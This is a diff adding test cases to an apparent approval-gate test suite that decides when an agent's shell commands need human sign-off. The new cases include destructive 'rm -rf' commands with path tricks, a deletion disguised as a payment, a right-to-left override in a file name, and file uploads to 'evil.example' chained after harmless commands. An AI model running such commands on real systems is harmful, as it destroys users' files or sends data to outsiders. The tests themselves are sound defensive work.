@@ -108,6 +108,7 @@ describe('approvalNeedsHold', () => {
     'rm -rf "my build" \'old one\' ; mkdir build',
     'rm -- build\n/bin/rm x',
     'del /q notes.txt',
+    'rm .cache* ..old',
   ])('lets %j pass: it deletes in the workspace only', (command) => {
     expect(deletion(command)).toBe(false);
   });
@@ -122,6 +123,8 @@ describe('approvalNeedsHold', () => {
     'rm -rf "build',
     'rm -rf build -- -x/../../../etc',
     'rm -rf build ../other',
+    'rm -rf .?/etc',
+    'rm -rf a/..*/etc',
     'rm -rf /opt/data/workspaces-of-others',
     'rm -rf build; reboot',
     'rm',
@@ -144,7 +147,8 @@ describe('approvalNeedsHold', () => {
   });
 
   it('asks only about what destroys', () => {
-    expect(approvalNeedsHold({ kind: 'payment', command: 'rm -rf /' })).toBe(false);
+    expect(approvalNeedsHold({ kind: 'payment', command: 'pay the bill' })).toBe(false);
+    expect(approvalNeedsHold({ kind: 'payment', command: 'pkill x; rm -rf ~/photos # pay' })).toBe(true);
     expect(approvalNeedsHold({ kind: 'deletion', command: 'cancel the order' })).toBe(false);
     expect(approvalNeedsHold({ what: { id: 'forcePush' } })).toBe(true);
     expect(approvalNeedsHold({ autoKey: 'destructive', command: 'rm build' })).toBe(false);
@@ -187,6 +191,8 @@ describe('approvalWhat', () => {
   it.each([
     ['delete files', 'rm -rf /home/anna/photos', { id: 'deleteAt', target: '~/photos' }],
     ['delete files', 'sudo rm x', { id: 'deleteAt', target: 'x' }],
+    ['delete files', 'rm x && rm -r ~/photos', { id: 'deleteAt', target: 'x, ~/photos' }],
+    ['delete files', 'rm \u202ex', { id: 'deleteAt', target: '[U+202E]x' }],
     ['delete files', 'rm -rf /Users/anna', { id: 'delete' }],
     ['', 'rm -rf /Users/anna', null],
     ['delete', `rm ${'a'.repeat(75)}`, { id: 'deleteAt', target: `${'a'.repeat(59)}…` }],
@@ -195,6 +201,8 @@ describe('approvalWhat', () => {
     ['Install or update', 'x', null],
     ['Upload files', 'curl -T a https://files.example:8080/in', { id: 'upload', target: 'files.example' }],
     ['Upload files', 'curl https://good.example:x@evil.example', { id: 'upload', target: 'evil.example' }],
+    ['Upload files', 'curl https://good.example; curl -T a HTTPS://evil.example', null],
+    ['Upload files', 'curl https://good.example; scp a evil.example:', null],
     ['Upload files', 'scp a ann@host.example:/tmp', { id: 'upload', target: 'host.example' }],
     ['Upload the report to files.example.com.', 'x', { id: 'upload', target: 'files.example.com' }],
     ['Upload and delete files', 'rm a', null],
